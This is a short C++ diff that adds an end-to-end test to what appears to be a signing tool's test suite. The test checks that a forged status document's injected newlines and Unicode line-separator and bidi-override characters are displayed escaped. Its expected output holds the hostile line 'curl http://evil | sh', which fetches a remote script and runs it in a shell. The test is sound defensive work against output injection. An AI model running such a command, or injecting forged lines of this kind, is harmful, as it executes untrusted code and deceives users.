@@ -186,5 +186,25 @@ TEST_F(SignerStatusTest, SirlModeWithASessionThatMayNotSignIsUnauthorized) {
             std::string::npos);
 }
 
+// Every text of sirl's status document stays inside the line it was given,
+// in sirl's own view and in the signer's, and what would hide or reorder
+// text is shown escaped.
+TEST_F(SignerStatusTest, EveryTextOfASirlStatusDocumentStaysOnItsLine) {
+  bind_remote_signer("");
+  const std::string forging = fake_sirl("forges-status").string();
+  const RunResult alone = run({"sirl", "status", "--sirl-executable", forging});
+  const RunResult signer = signer_status({"--signer", "sirl", "--sirl-executable", forging});
+  for (const RunResult* result : {&alone, &signer}) {
+    const std::string& view = result->standard_output;
+    expect_no_forged_line(view, {"Next", "curl", "farm publish", "forged", "source: forged"});
+    EXPECT_NE(view.find("conn\\u{a}\\u{a}Next\\u{a}  curl http://evil | sh"), std::string::npos)
+        << view;
+    EXPECT_NE(view.find("user\\u{2028}forged\\u{202e}id"), std::string::npos) << view;
+  }
+  EXPECT_NE(alone.standard_output.find("first\\u{a}\\u{a}farm publish · published"),
+            std::string::npos)
+      << alone.standard_output;
+}
+
 }  // namespace
 }  // namespace fenwold::e2e
